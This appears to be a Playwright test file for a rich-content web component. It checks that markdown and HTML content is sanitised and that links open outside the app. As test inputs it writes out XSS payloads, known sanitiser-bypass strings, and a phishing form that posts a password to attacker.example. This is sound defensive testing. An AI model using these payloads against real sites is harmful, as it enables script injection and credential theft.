// `ot-rich-content`: the three types, what sanitising keeps and drops, and the links, which
// scroll inside the content or open outside the app but never navigate the page.
import type { RichContent } from "@quentaro/app/elements/controls/rich-content";
import { expect, test } from "../support/fixtures";
import { openRichText, recordOpened, show } from "../support/rich-text-page";

test.beforeEach(async ({ page }) => {
    await openRichText(page);
});

/**
 * Three ways to run code: a script element, a click handler, and an image with broken data whose
 * error handler would fire by itself. Each would set window.pwned; the only text that may remain
 * is para.
 */
const HOSTILE =
    '<script>window.pwned = 1</script><p onclick="window.pwned = 1">para</p><img src="data:image/gif;base64,AA" onerror="window.pwned = 1">';

test("plain shows markup literally", async ({ page }) => {
    await show(page, '<ot-rich-content type="plain"></ot-rich-content>');
    const shown = page.locator("ot-rich-content");
    // The content is set as a property, so the browser never parses it as part of the surrounding
    // markup.
    await shown.evaluate((el: RichContent) => {
        el.content = "<b>bold</b> *stars* [x](y)";
    });
    await expect(shown).toHaveText("<b>bold</b> *stars* [x](y)");
    // Locators look into open shadow roots, so this also rules out a b element inside the
    // component.
    await expect(shown.locator("b")).toHaveCount(0);
});

test("html keeps ot-icon with its icon, markdown drops it; both drop scripts and handlers", async ({ page }) => {
    await show(
        page,
        '<ot-rich-content id="html" type="html"></ot-rich-content><ot-rich-content id="md"></ot-rich-content>',
    );
    const found = await page.evaluate(async (hostile) => {
        const content = `<ot-icon icon="settings"></ot-icon><i class="icon-lock"></i>${hostile}`;
        const report: Record<string, unknown> = {};
        // The second element has no type attribute, so its expected result also pins markdown as
        // the default.
        for (const id of ["html", "md"]) {
            const el = document.getElementById(id) as RichContent;
            el.content = content;
            // Sanitising is no setting of the screens: markup is sanitised whatever the flag says.
            el.sanitize = false;
            await el.updateComplete;
            const root = el.shadowRoot!;
            report[id] = {
                icons: [...root.querySelectorAll("ot-icon")].map((icon) => icon.getAttribute("icon")),
                glyphs: root.querySelectorAll("i.icon-lock").length,
                scripts: root.querySelectorAll("script").length,
                handlers: [...root.querySelectorAll("*")]
                    .flatMap((n) => n.getAttributeNames())
                    .filter((a) => a.startsWith("on")),
                text: root.textContent?.trim(),
            };
        }
        // An image reports its error some time after rendering, so a handler that survived gets
        // 100 ms to run before window.pwned is read.
        await new Promise((done) => setTimeout(done, 100));
        // Null makes the untouched state an explicit value, as toEqual treats an undefined
        // property like a missing one.
        return { ...report, pwned: Reflect.get(window, "pwned") ?? null };
    }, HOSTILE);
    // The types differ in the ot-icon alone. The i element with its icon class stays in both,
    // because classes are kept.
    expect(found).toEqual({
        html: { icons: ["settings"], glyphs: 1, scripts: 0, handlers: [], text: "para" },
        md: { icons: [], glyphs: 1, scripts: 0, handlers: [], text: "para" },
        pwned: null,
    });
});

/** What an attacker writes into a shared note: a form that posts a typed password away, and trackers. */
const PHISHING = [
    '<form action="https://attacker.example/steal" method="post"><p>Session ended, sign in again</p>',
    '<input type="password" name="pw"><textarea name="t"></textarea><select><option>a</option></select>',
    '<button formaction="https://attacker.example/b">Sign in</button></form>',
    "<details open><summary>more</summary>hidden</details>",
    '<img src="https://attacker.example/pixel.gif" alt="Logo"><img src="https://attacker.example/b.gif">',
    '<img src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==">',
    '<p style="background: url(https://attacker.example/bg)">styled</p>',
    "<style>p { background: url(https://attacker.example/css) }</style>",
    '<svg><image href="https://attacker.example/svg.png"></image></svg>',
    '<video poster="https://attacker.example/poster"></video>',
].join("");

for (const type of ["markdown", "html"] as const) {
    test(`${type} content keeps no control and loads nothing from other hosts; a remote image becomes a link`, async ({
        page,
    }) => {
        const foreign: string[] = [];
        // The listener is attached before the content exists, so a request made during rendering
        // is caught as well. Data addresses have no such host name and are not counted.
        page.on("request", (request) => {
            if (new URL(request.url()).hostname === "attacker.example") foreign.push(request.url());
        });
        await show(page, `<ot-rich-content type=${type}></ot-rich-content>`);
        const shown = page.locator("ot-rich-content");
        await shown.evaluate(async (el: RichContent, content) => {
            el.content = content;
            await el.updateComplete;
        }, PHISHING);

        // Dropping the form must not drop the words inside it: the paragraph has to stay readable.
        await expect(shown.getByText("Session ended, sign in again")).toBeVisible();
        const kept = await shown.evaluate((el) => {
            const root = el.shadowRoot!;
            return {
                controls: root.querySelectorAll("form, input, button, select, textarea, option, details, summary")
                    .length,
                styled: root.querySelectorAll("[style], style, image, video").length,
                images: [...root.querySelectorAll("img")].map((img) => img.getAttribute("src")?.slice(0, 10)),
            };
        });
        // Of the three images in the content, only the one with embedded data stays an image. The
        // first ten characters of its source are enough to tell it from a remote one.
        expect(kept).toEqual({ controls: 0, styled: 0, images: ["data:image"] });
        // The alternative text becomes the link's name. The second remote image has none, so its
        // link is named by the address.
        await expect(shown.getByRole("link", { name: "Logo" })).toHaveAttribute(
            "href",
            "https://attacker.example/pixel.gif",
        );
        await expect(shown.getByRole("link", { name: "https://attacker.example/b.gif" })).toHaveClass("remote-image");
        // This is checked last, so that loads set off by the rendering and by the checks above
        // have had time to show up.
        expect(foreign).toEqual([]);
    });
}

test("a link to #id scrolls inside the content and opens nothing; to a missing id it does nothing", async ({
    page,
}) => {
    // The scrolling box lies outside the component, so following the link has to move an ancestor
    // and not just the component itself.
    await show(
        page,
        '<div id="box" style="height: 120px; overflow: auto"><ot-rich-content type="html"></ot-rich-content></div>',
    );
    const opened = await recordOpened(page);
    await page.locator("ot-rich-content").evaluate(async (el: RichContent) => {
        // Filler by paragraphs: a note keeps no style attribute.
        el.content = `<p><a href="#nowhere">missing</a> <a href="#end">to the end</a></p>${"<p>filler</p>".repeat(80)}<h2 id="end">End</h2>`;
        await el.updateComplete;
    });
    const scrollTop = () => page.locator("#box").evaluate((box) => box.scrollTop);

    // The missing target is tried first, while the box is still at the top, so that even a small
    // wrong movement would show.
    await page.getByRole("link", { name: "missing" }).click();
    expect(await scrollTop()).toBe(0);
    await page.getByRole("link", { name: "to the end" }).click();
    await expect(page.getByRole("heading", { name: "End" })).toBeInViewport();
    // The 80 filler paragraphs push the heading far down, so a position above 1000 shows a real
    // jump and not a slight shift.
    expect(await scrollTop()).toBeGreaterThan(1000);

    expect(await opened()).toEqual([]);
    // An empty hash shows that the click was handled in the component and did not reach the page's
    // address.
    expect(new URL(page.url()).hash).toBe("");
});

test("any other link opens its absolute address once, also after re-rendering, and the page stays", async ({
    page,
}) => {
    await show(page, "<ot-rich-content></ot-rich-content>");
    const opened = await recordOpened(page);
    const shown = page.locator("ot-rich-content");
    // Waiting for the update matters, because a click right after setting the content could still
    // hit the old links.
    const setContent = (content: string) =>
        shown.evaluate(async (el: RichContent, content) => {
            el.content = content;
            await el.updateComplete;
        }, content);
    const pageUrl = page.url();

    await setContent("[outside](https://example.com/a) and [relative](/help?x=1)");
    await page.getByRole("link", { name: "outside" }).click();
    await page.getByRole("link", { name: "relative" }).click();
    // The same content again, then other content and back: each click still opens once.
    await shown.evaluate(async (el: RichContent) => {
        // This renders again without any change of content. If each rendering added another click
        // handler, the next click would be recorded twice.
        el.requestUpdate();
        await el.updateComplete;
    });
    await page.getByRole("link", { name: "outside" }).click();
    await setContent("[other](https://example.org/)");
    await setContent("[outside](https://example.com/a)");
    await page.getByRole("link", { name: "outside" }).click();

    const origin = new URL(pageUrl).origin;
    // Four clicks give four entries: outside, relative, outside after the forced update, and
    // outside after the content was swapped and restored. The relative address is completed with
    // the page's origin.
    expect(await opened()).toEqual([
        "https://example.com/a",
        `${origin}/help?x=1`,
        "https://example.com/a",
        "https://example.com/a",
    ]);
    expect(page.url()).toBe(pageUrl);
    expect(page.context().pages()).toHaveLength(1);
});

const PIXEL = "data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==";

// Each row gives a title, the content and the element to click. An area has no box of its own, so
// the image is clicked instead: its centre at 40, 20 lies within the area's rectangle of 80 by 40.
for (const [kind, content, target] of [
    [
        "an SVG link",
        '<svg width="80" height="40"><a href="https://example.com/svg"><rect width="80" height="40" /></a></svg>',
        "rect",
    ],
    [
        "an SVG link by xlink:href",
        '<svg width="80" height="40"><a xlink:href="https://example.com/svg"><rect width="80" height="40" /></a></svg>',
        "rect",
    ],
    [
        "an image-map area",
        `<img src="${PIXEL}" width="80" height="40" usemap="#map"><map name="map"><area shape="rect" coords="0,0,80,40" href="https://example.com/svg"></map>`,
        "img",
    ],
] as const) {
    test(`${kind} opens outside the app like any other link`, async ({ page }) => {
        await show(page, '<ot-rich-content type="html"></ot-rich-content>');
        const opened = await recordOpened(page);
        const shown = page.locator("ot-rich-content");
        await shown.evaluate(async (el: RichContent, content) => {
            el.content = content;
            await el.updateComplete;
        }, content);
        const pageUrl = page.url();

        await shown.locator(target).click();

        // The call is polled because the click may return before the opened address has been
        // recorded.
        await expect.poll(opened).toEqual(["https://example.com/svg"]);
        expect(page.url()).toBe(pageUrl);
        expect(page.context().pages()).toHaveLength(1);
    });
}

/** Known ways around a sanitiser: markup that changes meaning when parsed again, and links and loads by other names. */
const BYPASSES = [
    '<math><mtext><table><mglyph><style><img src=x onerror="window.pwned = 1">',
    '<noscript><p title="</noscript><img src=x onerror=window.pwned=1>">',
    '<svg><a xlink:href="javascript:window.pwned = 1"><text x="20" y="20">svg link</text></a></svg>',
    '<iframe srcdoc="<script>parent.pwned = 1</script>"></iframe>',
    '<meta http-equiv="refresh" content="0;url=https://attacker.example/meta">',
    '<a href="javascript:window.pwned = 1">js link</a><a href="https://example.com" target="_self">out</a>',
    "<style>@import url(https://attacker.example/import.css)</style>",
];

for (const type of ["markdown", "html"] as const) {
    test(`${type} content: classic sanitiser bypasses run nothing, load nothing, and every link opens apart`, async ({
        page,
    }) => {
        const foreign: string[] = [];
        page.on("request", (request) => {
            if (new URL(request.url()).hostname === "attacker.example") foreign.push(request.url());
        });
        await show(page, `<ot-rich-content type=${type}></ot-rich-content>`);
        const shown = page.locator("ot-rich-content");
        // All samples pass through the same element in turn, which also covers what one sample
        // might leave behind for the next.
        const found = await shown.evaluate(async (el: RichContent, bypasses) => {
            const root = el.shadowRoot!;
            const report = [];
            for (const content of bypasses) {
                el.content = content;
                await el.updateComplete;
                // One entry is added per sample, so the position of a failing entry tells which
                // markup caused it. Links are checked under both href and xlink:href, with leading
                // spaces and any letter case allowed before the scheme. Every a element with an
                // href must have the target _blank and noopener, even the sample that asks for
                // _self.
                report.push({
                    embedded: root.querySelectorAll("script, iframe, meta, style, img[src=x], [onerror]").length,
                    scripted: [...root.querySelectorAll("[href], [xlink\\:href]")].filter((link) =>
                        /^\s*javascript:/i.test(link.getAttribute("href") ?? link.getAttribute("xlink:href") ?? ""),
                    ).length,
                    unguarded: [...root.querySelectorAll("a[href]")].filter(
                        (link) =>
                            link.getAttribute("target") !== "_blank" ||
                            !/noopener/.test(link.getAttribute("rel") ?? ""),
                    ).length,
                });
            }
            return { report, pwned: Reflect.get(window, "pwned") ?? null };
        }, BYPASSES);

        // The expected list is built from the samples themselves, so a new sample is held to the
        // same zeros without a change here.
        expect(found).toEqual({
            report: BYPASSES.map(() => ({ embedded: 0, scripted: 0, unguarded: 0 })),
            pwned: null,
        });
        expect(foreign).toEqual([]);
        // The refresh sample would have led the page to another host, so the address must still be
        // a local one.
        await expect(page).toHaveURL(/^http:\/\/(localhost|127\.0\.0\.1)/);
    });
}
